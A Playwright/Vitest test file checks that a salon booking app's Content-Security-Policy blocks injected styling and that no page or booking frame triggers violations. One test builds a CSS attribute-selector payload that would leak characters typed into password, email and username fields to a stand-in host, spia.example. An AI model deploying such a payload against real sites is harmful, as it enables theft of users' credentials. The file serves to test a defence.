import type { Page, Route } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import {
  newPhonePage,
  onSignedOutPersonalArea,
  overlayGone,
  requestsSoFarSeen,
  signInDemoCustomer,
  startWorld,
  type World,
} from './harness';

let world: World;
beforeAll(async () => {
  world = await startWorld();
});
afterAll(async () => {
  await world?.close();
});

type Row = Record<string, unknown>;

/** Every Content-Security-Policy violation in the page and its frames, as "directive: blocked address". */
const watchViolations = `
  window.__violations = [];
  document.addEventListener('securitypolicyviolation', (e) => window.__violations.push(e.effectiveDirective + ': ' + e.blockedURI));
`;
const violations = async (page: Page) => {
  const all: string[] = [];
  for (const frame of page.frames())
    all.push(...(await frame.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? []).catch(() => [])));
  return all;
};

/** The configuration record as the data server sends it, changed by `patch`. */
async function patchConfig(page: Page, patch: Row) {
  await page.route('**/dataserver/data/get**', async (route: Route) => {
    const form = new URLSearchParams(route.request().postData() ?? '');
    if ((JSON.parse(form.get('data') ?? '{}') as { table?: string }).table !== 'InfoGenerali') return route.continue();
    const response = await route.fetch();
    const json = (await response.json()) as { data: Row[] };
    await route.fulfill({ response, json: { ...json, data: json.data.map((r, i) => (i === 0 ? { ...r, ...patch } : r)) } });
  });
}

describe('under the Content-Security-Policy', () => {
  it('a salon style sheet that selects on typed text learns nothing, though its https images load', async () => {
    const { page, context } = await newPhonePage(world);
    const spied: string[] = [];
    page.on('request', (r) => {
      if (r.url().startsWith('https://spia.example/')) spied.push(new URL(r.url()).pathname);
    });
    await context.route('https://spia.example/**', (route) => route.fulfill({ status: 204 }));
    const leak = (field: string) =>
      [...'aeiou@.!#1259']
        .map((ch) => `${field}[value*="${ch}"] { background-image: url(https://spia.example/${encodeURIComponent(ch)}) }`)
        .join('\n');
    await patchConfig(page, {
      css: [
        'body { background-image: url(https://spia.example/canary) }',
        leak('input[type="password"]'),
        leak('input[type="email"]'),
        leak('input[autocomplete="username"]'),
      ].join('\n'),
    });
    await page.goto('/');
    await onSignedOutPersonalArea(page);
    await page.getByLabel('Email (obbligatoria)').pressSequentially('anna@esempio.it');
    await page.locator('[role="tabpanel"] input[type="password"]').pressSequentially('Segreta#1259');
    await page.locator('[data-page="viewLogin"]').getByRole('tab', { name: 'Login' }).click();
    await page.getByLabel('User').pressSequentially('giulia.rossi');
    await page.getByLabel('password').pressSequentially('Aurora2025!');
    await expect.poll(() => spied).toContain('/canary');
    // Reading the fields' style has the browser match the rules against what the fields hold now:
    // a rule that matched shows in the field's background and has asked for its image.
    const backgrounds = await page.locator('input').evaluateAll((inputs) => inputs.map((i) => getComputedStyle(i).backgroundImage));
    expect(backgrounds.filter((b) => b.includes('spia.example'))).toEqual([]);
    await requestsSoFarSeen(page);
    expect(spied).toEqual(['/canary']);
    await context.close();
  });

  it('no page of the app, signed in, nor the booking window breaks it', async () => {
    const { page, context } = await newPhonePage(world);
    await context.addInitScript({ content: watchViolations });
    await page.goto('/');
    await onSignedOutPersonalArea(page);
    await signInDemoCustomer(page);
    // The calendar's toasts may still cover the toolbar: the taps go to the elements themselves.
    const openMenu = () => page.locator('#btnMenu').dispatchEvent('click');
    await openMenu();
    const menu = page.getByRole('navigation', { name: 'Menu principale' });
    const entries = await menu.getByRole('link').allTextContents();
    expect(entries.length).toBeGreaterThan(2);
    for (const entry of [...entries, 'Area Personale']) {
      await menu.getByRole('link', { name: entry, exact: true }).dispatchEvent('click');
      await overlayGone(page);
      await page.waitForLoadState('networkidle');
      await openMenu();
    }
    await page.keyboard.press('Escape');
    await page.getByRole('button', { name: 'Prendi appuntamento' }).dispatchEvent('click');
    const booking = page.frameLocator('iframe[title="Pagina web aperta nell\'app"]');
    await booking.getByRole('heading').first().waitFor();
    // The page has read who books and what: its offer is on screen.
    await booking.getByText(/Ciao Giulia Rossi/).waitFor();
    expect(await violations(page)).toEqual([]);
    await context.close();
  });
});
